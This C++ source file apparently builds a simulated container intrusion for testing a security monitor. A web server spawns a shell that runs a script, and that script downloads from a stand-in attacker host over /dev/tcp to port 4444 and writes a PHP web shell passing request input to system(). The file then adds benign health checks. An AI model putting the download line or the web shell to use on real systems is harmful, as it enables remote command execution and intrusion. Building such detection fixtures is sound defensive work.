#include "sandbox/program/Story.h"

#include <elf.h>
#include <fcntl.h>

#include <cstddef>

#include "sandbox/Bytes.h"

namespace sandbox {
namespace {

constexpr uint64_t kNowNs = Story::kUptimeSeconds * kSecondNs;
constexpr uint32_t kWwwUser = 33;
constexpr uint32_t kHealthChecks = 4;
constexpr uint16_t kAttackerPort = 4444;

enum Pid : uint32_t { kGuestInit = 1, kServer = 100, kShell = 210, kScript = 211, kCheck = 300 };

constexpr char kServerPath[] = "/usr/sbin/httpd";
constexpr char kShellPath[] = "/usr/bin/bash";
constexpr char kCurlPath[] = "/usr/bin/curl";
constexpr char kScriptPath[] = "/tmp/update.sh";
constexpr char kWebShellPath[] = "/var/www/html/uploads/avatar.php";

// Just enough of an executable to be taken for one, with a hash of its own.
std::string ElfImage(std::string_view name) {
  std::string image(sizeof(Elf64_Ehdr), '\0');
  PutText(&image, 0, SELFMAG, ELFMAG);
  Put16(&image, offsetof(Elf64_Ehdr, e_type), ET_EXEC);
  image += name;
  return image;
}

}  // namespace

Story::Story(SimulatedPod* pod)
    : pod_(pod),
      container_id_(pod->files().AddContainer({.name = "shop",
                                               .image_name = "registry.example.com/shop:1.4",
                                               .pid = kServer,
                                               .env = {"HOSTNAME=shop-0", "RequestedIP=10.0.0.2"},
                                               .args = {kServerPath}})) {
  const PodFiles& files = pod_->files();
  for (const char* path : {kServerPath, kShellPath, kCurlPath}) {
    files.Write(container_id_, path, ElfImage(path));
  }
  files.Write(container_id_, kScriptPath,
              std::string("#!/bin/bash\ncat </dev/tcp/203.0.113.7/4444 >") + kWebShellPath + "\n");
  files.Write(container_id_, kWebShellPath, "<?php system($_GET['run']); ?>\n");
  files.AddProcess({.pid = kGuestInit, .argv = {"/sbin/init"}});
}

void Story::Tell() {
  const ExecSample server = Process(kServer, kGuestInit, {kServerPath, "--port", "8080"});
  const ExecSample shell = Process(kShell, kServer, {"bash", "-i"});
  const ExecSample script = Process(kScript, kShell, {"bash", kScriptPath});
  pod_->Exec(server);
  Spawn(server, shell);
  Spawn(shell, script);
  pod_->Connect({.pid = kScript,
                 .destination = "203.0.113.7",
                 .destination_port = kAttackerPort,
                 .start_ns = kNowNs,
                 .time_ns = kNowNs});
  pod_->Open({.pid = kScript,
              .path = kWebShellPath,
              .flag = O_WRONLY | O_CREAT | O_TRUNC,
              .start_ns = kNowNs,
              .time_ns = kNowNs});

  for (uint32_t i = 0; i < kHealthChecks; ++i) {
    Spawn(server, Process(kCheck + i, kServer, {"curl", "-fs", "http://localhost:8080/healthz"}));
  }
}

ExecSample Story::Process(uint32_t pid, uint32_t ppid, std::vector<std::string> argv) const {
  return {.pid = pid,
          .ppid = ppid,
          .argv = std::move(argv),
          .cwd = "/var/www/html",
          .container_id = container_id_,
          .init_pid = kServer,
          .uid = kWwwUser,
          .gid = kWwwUser,
          .sid = kServer,
          .start_ns = kNowNs,
          .time_ns = kNowNs};
}

void Story::Spawn(const ExecSample& parent, const ExecSample& child) {
  pod_->Fork({.pid = child.pid,
              .ppid = parent.pid,
              .comm = parent.Comm(),
              .uid = parent.uid,
              .gid = parent.gid,
              .start_ns = child.start_ns,
              .parent_start_ns = parent.start_ns});
  pod_->Exec(child);
}

}  // namespace sandbox
